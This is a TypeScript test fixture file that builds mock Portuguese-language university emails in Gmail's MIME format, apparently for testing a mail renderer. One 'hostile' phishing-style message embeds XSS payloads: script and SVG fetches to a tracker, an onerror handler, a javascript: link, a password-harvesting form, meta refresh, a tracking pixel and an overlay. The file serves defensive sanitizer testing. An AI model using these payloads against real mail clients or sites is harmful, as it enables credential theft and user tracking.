/**
 * Mail the university sends, in the shapes Gmail stores it: each fixture is a MIME tree that
 * the stand-in turns into a `format=full` resource. Bodies are kept as their decoded bytes in
 * the part's own charset (Gmail does not transcode) and sent base64url.
 */
export interface MailPart {
  mimeType: string;
  charset?: 'UTF-8' | 'ISO-8859-1';
  filename?: string;
  /** Decoded text of a leaf; absent for containers and attachments. */
  text?: string;
  /** An attachment's size, when the part is one. */
  attachmentSize?: number;
  parts?: MailPart[];
  /** Raw `data` to send as it is (a damaged body). */
  rawData?: string;
  /** Send the base64url without its padding. */
  unpadded?: boolean;
}

export interface MailFixture {
  subject: string;
  from: string;
  /** Every "To" header, in order (some mail has two). */
  to: string[];
  date: string;
  /** The extract's source text; the stand-in collapses and escapes it as Gmail does. */
  plain: string;
  /** Absent: a message with no payload at all. */
  body?: MailPart;
}

export const PHRASE = 'Zazadoz ur Irodudezoze 1.0';
export const SENDER = 'Zazadoz ur Irodudezoze <comunicacao@vora.edu.br>';
/** The host the hostile message's pixel and stylesheet point at; tests watch that nothing reaches it. */
export const TRACKER_PATH = '/__tracker';

const REMATRICULA_HTML = `<div dir="ltr"><p>Prezada comunidade,</p><p>O período de rematrícula vai até <b>13/03</b>.</p><p>${PHRASE}</p></div>\r\n`;

export function mailFixtures(origin: string): Record<string, MailFixture> {
  const tracker = `${origin}${TRACKER_PATH}`;
  return {
    rematricula: {
      subject: 'Rematrícula 2026/1',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Mon, 9 Mar 2026 10:15:00 -0300',
      plain: `Prezada comunidade, O período de rematrícula vai até 13/03. ${PHRASE}`,
      body: {
        mimeType: 'multipart/alternative',
        parts: [
          { mimeType: 'text/plain', charset: 'UTF-8', text: `Prezada comunidade,\r\n\r\nO período de rematrícula vai até 13/03.\r\n\r\n${PHRASE}\r\n` },
          { mimeType: 'text/html', charset: 'UTF-8', text: REMATRICULA_HTML },
        ],
      },
    },
    singleHtml: {
      subject: 'Semana Universitária',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Tue, 10 Mar 2026 09:00:00 -0300',
      plain: `A Semana Universitária começa na segunda-feira, com palestras em todos os campi. ${PHRASE}`,
      body: { mimeType: 'text/html', charset: 'UTF-8', unpadded: true, text: `<h2>Semana Universitária</h2><p>Começa na <i>segunda-feira</i>, com palestras em todos os campi.</p><p>${PHRASE}</p>` },
    },
    withAttachment: {
      subject: 'Edital de monitoria',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Wed, 11 Mar 2026 14:30:00 -0300',
      plain: `Segue o edital de monitoria do semestre. ${PHRASE}`,
      body: {
        mimeType: 'multipart/mixed',
        parts: [
          {
            mimeType: 'multipart/alternative',
            parts: [
              { mimeType: 'text/plain', charset: 'UTF-8', text: `Segue o edital de monitoria do semestre.\r\n${PHRASE}\r\n` },
              { mimeType: 'text/html', charset: 'UTF-8', text: `<p>Segue o <b>edital de monitoria</b> do semestre.</p><p>${PHRASE}</p>` },
            ],
          },
          { mimeType: 'application/pdf', filename: 'edital.pdf', attachmentSize: 48211 },
        ],
      },
    },
    latin1: {
      subject: 'Aviso da Biblioteca',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Thu, 12 Mar 2026 08:00:00 -0300',
      plain: `A biblioteca funcionará em horário reduzido na próxima semana. ${PHRASE}`,
      body: { mimeType: 'text/html', charset: 'ISO-8859-1', text: `<p>A biblioteca funcionará em horário reduzido na próxima semana.</p><p>${PHRASE}</p>` },
    },
    twoTo: {
      subject: 'Reunião do colegiado',
      from: SENDER,
      to: ['primeira@vora.edu.br', '"Souza, Ana" <ana.souza@vora.edu.br>, bruno.lima@vora.edu.br'],
      date: 'Fri, 13 Mar 2026 16:45:00 -0300',
      plain: `Convocamos os membros do colegiado para a reunião de sexta-feira. ${PHRASE}`,
      body: { mimeType: 'text/html', charset: 'UTF-8', text: `<p>Convocamos os membros do colegiado para a reunião de sexta-feira.</p><p>${PHRASE}</p>` },
    },
    hostile: {
      subject: 'Atualize seu cadastro',
      from: 'Suporte <suporte@vora-cadastro.test>',
      to: ['ana.souza@vora.edu.br'],
      date: 'Sat, 14 Mar 2026 03:12:00 -0300',
      plain: `Clique para atualizar seu cadastro. ${PHRASE}`,
      body: {
        mimeType: 'text/html',
        charset: 'UTF-8',
        text: [
          `<style>@import url("${tracker}/style.css"); body{background:url("${tracker}/bg.png")} .x{color:#c00}</style>`,
          `<meta http-equiv="refresh" content="0;url=${tracker}/refresh">`,
          `<base href="${tracker}/">`,
          `<h1 class="x">Atualize seu cadastro</h1>`,
          `<p>Olá! <b>Clique abaixo</b> para <a href="${origin}/atendimento">atualizar</a>.</p>`,
          `<script>try{parent.document.title='PWNED'}catch(e){};window.__mailScriptRan=1;fetch("${tracker}/script")</script>`,
          `<svg><script>fetch("${tracker}/svg")</script></svg>`,
          `<img src="x" onerror="fetch('${tracker}/onerror')">`,
          `<a href="javascript:fetch('${tracker}/js')">Ganhe um prêmio</a>`,
          `<form action="${tracker}/form" method="post"><input name="senha" type="password"><button>Enviar</button></form>`,
          `<iframe src="${tracker}/frame"></iframe>`,
          `<img src="${tracker}/pixel.gif" width="1" height="1" alt="">`,
          `<div style="position:fixed;inset:0;background:rgba(255,0,0,.1)">sobreposição</div>`,
          `<p>${PHRASE}</p>`,
        ].join('\n'),
      },
    },
    badBase64: {
      subject: 'Mensagem corrompida',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Sun, 15 Mar 2026 11:00:00 -0300',
      plain: `Esta mensagem chegou com o corpo danificado. ${PHRASE}`,
      body: { mimeType: 'text/html', charset: 'UTF-8', rawData: 'PGRpdj4*%%%not-base64' },
    },
    noPayload: {
      subject: 'Sem conteúdo',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Mon, 16 Mar 2026 07:00:00 -0300',
      plain: `Sem conteúdo. ${PHRASE}`,
    },
  };
}
